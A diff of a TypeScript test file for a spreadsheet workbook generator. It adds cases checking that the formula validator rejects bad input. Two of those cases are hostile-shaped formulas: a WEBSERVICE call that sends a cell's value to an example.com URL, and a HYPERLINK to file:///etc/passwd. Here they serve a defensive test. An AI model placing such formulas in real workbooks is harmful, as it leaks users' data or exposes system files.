@@ -46,7 +46,7 @@ it('writes headers, styles, a filter and a frozen header', async () => {
 })
 
 it('writes formulas that give the right totals', async () => {
-  const { file, sheet } = await write(
+  const { file, sheet, notes } = await write(
     {
       name: '收入/支出',
       headers: ['项', '数', '价', '计'],
@@ -56,7 +56,10 @@ it('writes formulas that give the right totals', async () => {
         ['合计', '', '', { formula: 'SUM（D2：D3）' }],
       ],
     },
-    { name: '汇总', rows: [[{ formula: `'收入/支出'!D4+IFS(1>0,1,TRUE,"，")` }]] },
+    {
+      name: '汇总',
+      rows: [[{ formula: `'收入/支出'!D4+IFS(1>0,1,TRUE,"，")` }, "=SUM(('收入/支出'!B2:B3>5)*1)"]],
+    },
   )
   const values = (row: number) => (sheet.getRow(row).values as unknown[]).slice(1)
   expect(values(2)).toEqual(['007', 4, 12500, { formula: 'B2*C2' }])
@@ -66,6 +69,8 @@ it('writes formulas that give the right totals', async () => {
   expect(file.worksheets[1]!.getCell('A1').value).toEqual({
     formula: `'收入_支出'!D4+_xlfn.IFS(1>0,1,TRUE,"，")`,
   })
+  expect(file.worksheets[1]!.getCell('B1').value).toMatchObject({ shareType: 'array', ref: 'B1' })
+  expect(notes).toEqual([expect.stringContaining('A3「=A」不是可用的公式，已按文字写入')])
 })
 
 it.each([
@@ -78,11 +83,17 @@ it.each([
   ['SUM(B1:B4)', '引用了自身所在的单元格'],
   ['ZZZ1', '超出了工作表'],
   ['FILTER(A1:A3,A1:A3>1)', '占用多个单元格'],
+  ['SUMM(A1:A3)', '没有可用的函数「SUMM」'],
+  ['WEBSERVICE("https://example.com/?"&A1)', '没有可用的函数「WEBSERVICE」'],
+  ['HYPERLINK("file:///etc/passwd")', 'HYPERLINK 的地址'],
+  ['ROUND(A1)', '函数 ROUND 需要 2 个参数，实际有 1 个'],
+  ['A2*A4', 'A4 是文字「数量」，不能参与计算'],
+  ['{A1}', '花括号'],
+  [`A1&"${'字'.repeat(256)}"`, '最多 255 字'],
 ])('refuses the formula %s', (formula, message) => {
-  const sheets = [{ name: '表', rows: [[1], [2], [3, { formula }]] }]
-  expect(() => prepareWorkbook({ title: '预算', sheets })).toThrow(
-    `工作表「表」的 B3 公式「${formula}」有误：`,
-  )
+  const sheets = [{ name: '表', rows: [[1], [2], [3, { formula }], ['数量']] }]
+  const given = formula.length > 60 ? `${formula.slice(0, 60)}…` : formula
+  expect(() => prepareWorkbook({ title: '预算', sheets })).toThrow(`工作表「表」的 B3 公式「${given}」有误：`)
   expect(() => prepareWorkbook({ title: '预算', sheets })).toThrow(message)
 })
 
